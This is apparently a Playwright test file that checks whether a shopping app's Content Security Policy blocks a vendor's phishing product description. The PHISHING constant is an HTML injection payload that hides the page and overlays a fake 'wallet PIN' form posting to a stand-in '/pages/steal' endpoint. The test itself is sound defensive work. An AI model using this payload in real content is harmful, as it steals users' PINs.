import { execFileSync, spawn, type ChildProcess } from "node:child_process";
import { openSync, readFileSync } from "node:fs";
import { MALL_NOODLES } from "../../devkit/seed";
import { parseEnv, settingsForDevkitPort } from "../../devkit/config";
import { DEVKIT, expect, recordOpenedLinks, storedAccount, test } from "./fixtures";
import { settledShot } from "./shop_kit";
import { ACTIVE_PASSENGER } from "../../devkit/seed";

// A production build, with the development settings pointed at this devkit, served as a phone would load it.
const OUT = "test-results/dist-csp";
const PORT = Number(process.env.APP_PORT || 5173);
const APP = `http://127.0.0.1:${PORT}`;

/** A product description that poses as the app asking for the wallet PIN. */
const PHISHING =
  "<p>Fresh every day.</p>" +
  "<style>body{visibility:hidden}</style>" +
  '<div class="ion-page" style="position:fixed;inset:0;z-index:99999;background:#fff">' +
  `<form action="${DEVKIT}/pages/steal" method="post"><h2>Session expired, confirm your wallet PIN</h2>` +
  '<input name="pin" type="password"><button type="submit">Confirm</button></form></div>' +
  `<p><a href="${DEVKIT}/pages/elsewhere">Our farm</a></p>`;

let preview: ChildProcess | undefined;

test.beforeAll(async () => {
  test.setTimeout(120_000);
  const files = parseEnv(readFileSync(".env.development", "utf8"));
  const settings = { ...files, ...settingsForDevkitPort(files, {}, new URL(DEVKIT).port) };
  execFileSync("npx", ["vite", "build", "--mode", "production", "--outDir", OUT, "--emptyOutDir"], {
    env: { ...process.env, ...settings },
    stdio: "ignore",
  });
  preview = spawn(
    "npx",
    ["vite", "preview", "--outDir", OUT, "--port", String(PORT), "--strictPort", "--bypass-lock"],
    {
      stdio: ["ignore", "ignore", openSync("/tmp/csp-preview.log", "w")],
      detached: true,
    },
  );
  await expect.poll(async () => (await fetch(APP).catch(() => null))?.status ?? 0, { timeout: 30_000 }).toBe(200);
});

test.afterAll(() => {
  if (preview?.pid) process.kill(-preview.pid);
});

test("the production build's policy keeps a vendor's phishing description from covering the app or sending the PIN", async ({
  page,
  devkit,
}) => {
  await devkit.seed({ mall_products: [{ ...MALL_NOODLES, details: PHISHING }] });
  await storedAccount(page, ACTIVE_PASSENGER);
  await recordOpenedLinks(page);
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener("securitypolicyviolation", (e) => seen.push(e.effectiveDirective));
  });
  await page.goto(APP);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  expect(policy).toContain("script-src 'self';");
  expect(policy).toContain("form-action 'none'");

  // The app runs whole under the policy: the home, the shop, its pictures and the product page.
  await expect(page.getByTestId("home-screen")).toBeVisible();
  await page.getByTestId("service-tile-20").click();
  await page.getByTestId("shop-category-0").getByTestId("product-tile-1001").click();
  const product = page.getByTestId("product-page");
  const details = product.getByTestId("product-details");
  await expect(details).toContainText("Fresh every day.");
  await expect(details).not.toContainText("wallet PIN");
  await expect(page.locator("form, input[name=pin]")).toHaveCount(0);
  await expect(product.getByTestId("product-add")).toBeVisible();
  await expect(product.getByTestId("cache-image-picture").first()).toBeVisible();
  await settledShot(page, "/tmp/shots/shopa/product_phishing_description.png");

  // A link of the description opens outside the app; the app stays where it is.
  await details.getByText("Our farm").click();
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { openedLinks: string[] }).openedLinks))
    .toEqual([`${DEVKIT}/pages/elsewhere`]);
  expect(page.url()).toBe(`${APP}/`);

  // Were such a form and script to reach the page anyway, the policy sends the form nowhere and runs no script.
  await page.evaluate((target) => {
    const form = document.createElement("form");
    form.action = target;
    form.method = "post";
    document.body.appendChild(form);
    form.submit();
    const script = document.createElement("script");
    script.textContent = "window.injected = true";
    document.body.appendChild(script);
  }, `${DEVKIT}/pages/steal`);
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { violations: string[] }).violations))
    .toEqual(expect.arrayContaining(["form-action", "script-src-elem"]));
  expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined();
  expect(page.url()).toBe(`${APP}/`);
  expect(await devkit.requests("pages/steal")).toEqual([]);
});
